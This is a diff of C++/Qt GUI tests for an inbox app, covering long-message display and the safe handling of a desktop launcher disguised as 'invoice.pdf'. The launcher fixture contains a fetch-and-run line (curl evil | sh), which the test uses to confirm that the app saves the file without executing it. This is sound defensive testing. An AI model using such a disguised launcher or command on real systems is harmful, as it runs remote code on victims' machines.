@@ -10,6 +10,7 @@
 #include "app/inbox/team/inbox_video_viewer.h"
 #include "tests/chat/media/media_fixtures.h"
 
+#include <QtCore/QDir>
 #include <QtCore/QFile>
 #include <QtCore/QFileInfo>
 #include <QtCore/QJsonArray>
@@ -373,17 +374,17 @@ TEST_F(InboxWindow, PicturesShowInPlaceAndAVideoPlaysInItsViewer) {
   QSignalSpy shared(screen(), &InboxConversationScreenState::fileShared);
   const QString notes = upload("notes.txt", QByteArray("Order 42: two pizzas\nbad \xff byte"));
   click("inbox-doc-" + notes);
-  ASSERT_TRUE(shown("inbox-document-text"));
+  ASSERT_TRUE(shown("inbox-document-text-0"));
   EXPECT_EQ(textOf("inbox-document-title"), "notes.txt");
-  EXPECT_EQ(textOf("inbox-document-text"), QString::fromUtf8("Order 42: two pizzas\nbad \uFFFD byte"));
+  EXPECT_EQ(textOf("inbox-document-text-0"), QString::fromUtf8("Order 42: two pizzas\nbad \uFFFD byte"));
   ASSERT_NO_FATAL_FAILURE(screenshots("document"));
   key(Qt::Key_Escape);
-  ASSERT_TRUE(gone("inbox-document-text"));
+  ASSERT_TRUE(gone("inbox-document-text-0"));
   EXPECT_EQ(shared.count(), 0);
   const QString big = upload("big.txt", QByteArray(1024 * 1024 + 1, 'a'));
   click("inbox-doc-" + big);
   ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
-  EXPECT_FALSE(showsNow("inbox-document-text"));
+  EXPECT_FALSE(showsNow("inbox-document-text-0"));
 
   // A voice clip offers its transcript; it shows once the server has written it.
   const QString voice = upload("note.ogg", QByteArray(2048, 'o'));
@@ -464,6 +465,72 @@ TEST_F(InboxWindow, FilesGoByTheChannelsPlanWithProgress) {
   EXPECT_FALSE(path.contains("photo"));
   EXPECT_TRUE(QFile::exists(path));
   EXPECT_EQ(QFile::permissions(QFileInfo(path).absolutePath()) & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
+}
+
+TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
+  // The downloads folder as the desktop names it, inside the run's own folders.
+  QTemporaryDir downloads;
+  QFile dirs(qEnvironmentVariable("XDG_CONFIG_HOME") + "/user-dirs.dirs");
+  ASSERT_TRUE(dirs.open(QIODevice::WriteOnly));
+  dirs.write("XDG_DOWNLOAD_DIR=\"" + QFile::encodeName(downloads.path()) + "\"\n");
+  dirs.close();
+  // A customer's message of one 1 MiB word.
+  const QString word(1024 * 1024, u'w');
+  server.control("POST", "inbox/seed", QJsonObject{{"conversation_id", "c-tg-1"}, {"count", 1}, {"body", word}});
+  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
+  QSignalSpy shared(screen(), &InboxConversationScreenState::fileShared);
+  const QString longId = screen()->messageList().last().id;
+  ASSERT_EQ(screen()->messageList().last().body.size(), word.size());
+
+  // The bubble holds a head of the word; Show all opens the whole in the reader, in pieces.
+  ASSERT_TRUE(steady("inbox-show-all-" + longId));
+  ASSERT_NO_FATAL_FAILURE(screenshots("long-body"));
+  click("inbox-show-all-" + longId);
+  ASSERT_TRUE(shown("inbox-document-text-0"));
+  QStringList pieces = screen()->documentPieces();
+  ASSERT_GT(pieces.size(), 200);
+  EXPECT_EQ(pieces.join(QString()).remove(QChar(0x200B)), word);
+  // Only what is in view is laid out.
+  QList<QQuickItem*> laidOut;
+  for (int i = 0; i < pieces.size(); ++i)
+    if (QQuickItem* piece = tarn::test::visibleItem(window->contentItem(), "inbox-document-text-" + QString::number(i)))
+      laidOut.append(piece);
+  EXPECT_LT(laidOut.size(), 10);
+  ASSERT_NO_FATAL_FAILURE(screenshots("long-document"));
+  key(Qt::Key_Escape);
+  ASSERT_TRUE(gone("inbox-document-text-0"));
+
+  QTemporaryDir dir;
+  const auto upload = [&](const QString& name, const QByteArray& bytes) {
+    QFile f(dir.filePath(name));
+    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(bytes);
+    f.close();
+    const int before = screen()->messageCount();
+    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
+    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
+    return screen()->messageList().last().id;
+  };
+  // A desktop launcher sent as a PDF is saved, not opened, and the toast says what and where.
+  const QByteArray launcher("[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n");
+  const QString entry = upload("invoice.pdf", launcher);
+  click("inbox-doc-" + entry);
+  const QString saved = QDir(downloads.path()).filePath("invoice.pdf");
+  ASSERT_TRUE(waitUntil([&] { return QFile::exists(saved); }));
+  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message").contains("desktop launcher"); }))
+      << textOf("tarn-toast-message").toStdString();
+  EXPECT_TRUE(textOf("tarn-toast-message").contains(QDir::toNativeSeparators(saved)));
+  ASSERT_NO_FATAL_FAILURE(screenshots("kept-file"));
+  QFile kept(saved);
+  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
+  EXPECT_EQ(kept.readAll(), launcher);
+  EXPECT_EQ(kept.permissions() & (QFileDevice::ExeOwner | QFileDevice::ExeGroup | QFileDevice::ExeOther),
+            QFileDevice::Permissions());
+  // A PDF goes to the system; the launcher never did.
+  const QString pdf = upload("menu.pdf", "%PDF-1.4 menu");
+  click("inbox-doc-" + pdf);
+  ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
+  EXPECT_TRUE(shared.at(0).at(0).toUrl().toLocalFile().endsWith(".pdf"));
 }
 
 TEST_F(InboxWindow, TheWhatsAppTemplateForm) {
